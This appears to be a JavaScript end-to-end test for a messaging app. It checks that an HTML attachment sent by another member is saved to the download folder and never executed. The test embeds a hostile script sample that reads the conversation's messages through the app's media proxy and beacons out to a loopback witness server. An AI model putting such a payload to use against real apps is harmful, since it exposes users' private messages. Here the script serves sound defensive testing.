// Saving a file attachment: another member sends an HTML page whose script would read the
// service through the media proxy and report that it ran; the user's click saves the file into
// the download folder and nothing of it runs in the window.
import assert from "node:assert/strict";
import { readFile } from "node:fs/promises";
import { createServer } from "node:http";
import path from "node:path";
import {
  By,
  eventually,
  journey,
  openedUrls,
  run,
  signIn,
  until,
} from "../lib/app.mjs";
import { groupOfTwo, PASSWORD } from "./timeline_fixtures.mjs";

const skip = run.serviceOrigin
  ? false
  : "the stand-in service is not part of this run";
const testId = (id) => By.css(`[data-testid="${id}"]`);
const downloadFolder = path.join(process.env.HOME, "Downloads");

/** A loopback listener that records every request: where a script that ran would report. */
async function startWitness() {
  const seen = [];
  const server = createServer((request, answer) => {
    seen.push(request.url);
    answer.writeHead(204, { "Access-Control-Allow-Origin": "*" }).end();
  });
  await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
  return {
    seen,
    url: `http://127.0.0.1:${server.address().port}`,
    close: () => server.close(),
  };
}

/** The page another member sends: it reads a service list through the proxy and reports. */
function invoiceHtml(witness, conversationId) {
  const list = `${run.serviceOrigin}/v2/comm/v1/conversations/${conversationId}/messages`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>Счёт</title></head><body>
<p>Счёт №17</p>
<script>
  localStorage.setItem("invoice-ran", "yes");
  new Image().src = ${JSON.stringify(witness.url)} + "/ran";
  fetch("/media?url=" + encodeURIComponent(${JSON.stringify(list)}))
    .then((answer) => answer.text())
    .then((text) => { new Image().src = ${JSON.stringify(witness.url)} + "/read?" + text.length; });
</script>
</body></html>
`;
}

async function sendAttachmentAsPeer(group, filename, type, bytes) {
  const form = new FormData();
  form.append("file", new Blob([bytes], { type }), filename);
  const conversation = `${run.serviceOrigin}/v2/comm/v1/conversations/${group.conversationId}`;
  const headers = { Authorization: `Bearer ${group.peerToken}` };
  const uploaded = await fetch(`${conversation}/attachments`, {
    method: "POST",
    headers,
    body: form,
  });
  assert.ok(uploaded.ok, `the peer's upload answered ${uploaded.status}`);
  const { id } = await uploaded.json();
  const sent = await fetch(`${conversation}/messages`, {
    method: "POST",
    headers: { ...headers, "Content-Type": "application/json" },
    body: JSON.stringify({
      body: "Счёт во вложении",
      attachment_ids: [String(id)],
    }),
  });
  assert.ok(sent.ok, `the peer's message answered ${sent.status}`);
}

journey(
  "an HTML attachment is saved to the download folder, never run",
  { skip },
  async (app) => {
    const { driver } = app;
    const witness = await startWitness();
    try {
      const group = await groupOfTwo();
      const page = invoiceHtml(witness, group.conversationId);
      await sendAttachmentAsPeer(
        group,
        "invoice.html",
        "text/html",
        Buffer.from(page),
      );
      await signIn(app, { ident: group.me, password: PASSWORD });
      await (
        await driver.wait(
          until.elementLocated(testId(`chat-row-${group.conversationId}`)),
          15_000,
        )
      ).click();
      const appUrl = await driver.getCurrentUrl();

      const link = await driver.wait(
        until.elementLocated(testId("attachment-file")),
        15_000,
      );
      assert.equal(await link.getText(), "invoice.html (1 КБ)");
      await link.click();

      const notice = await driver.wait(
        until.elementLocated(
          By.css('[data-testid="download-notice"][data-state="saved"]'),
        ),
        20_000,
        "the saved notice",
      );
      const text = await notice
        .findElement(testId("download-notice-text"))
        .getText();
      assert.match(text, /^Сохранено: invoice( \(\d+\))?\.html$/);
      const savedName = text.slice("Сохранено: ".length);
      assert.equal(
        await readFile(path.join(downloadFolder, savedName), "utf8"),
        page,
      );

      // The window is still the app, and the page's script ran nowhere.
      assert.equal(await driver.getCurrentUrl(), appUrl);
      await driver.findElement(testId("main-screen"));
      assert.equal(
        await driver.executeScript(
          'return localStorage.getItem("invoice-ran")',
        ),
        null,
      );

      await notice.findElement(testId("download-open-folder")).click();
      // The system passes a local folder on as its path or as its file URI.
      const folder = [downloadFolder, `file://${downloadFolder}`];
      await eventually(
        async () => (await openedUrls()).some((url) => folder.includes(url)),
        {
          message: `the download folder handed to the system (${downloadFolder})`,
        },
      );
      assert.deepEqual(
        witness.seen,
        [],
        "nothing of the attachment's script ran",
      );

      // The host saves only service addresses: the token never goes elsewhere.
      const elsewhere = await app.invoke("velk_download_file", {
        url: `${witness.url}/v2/comm/v1/attachments/1`,
        filename: "x.html",
        onProgress: 1,
      });
      assert.deepEqual(elsewhere, {
        ok: false,
        error: "Не удалось сохранить файл: адрес не на сервисе",
      });
      assert.deepEqual(witness.seen, []);
    } finally {
      witness.close();
    }
  },
);
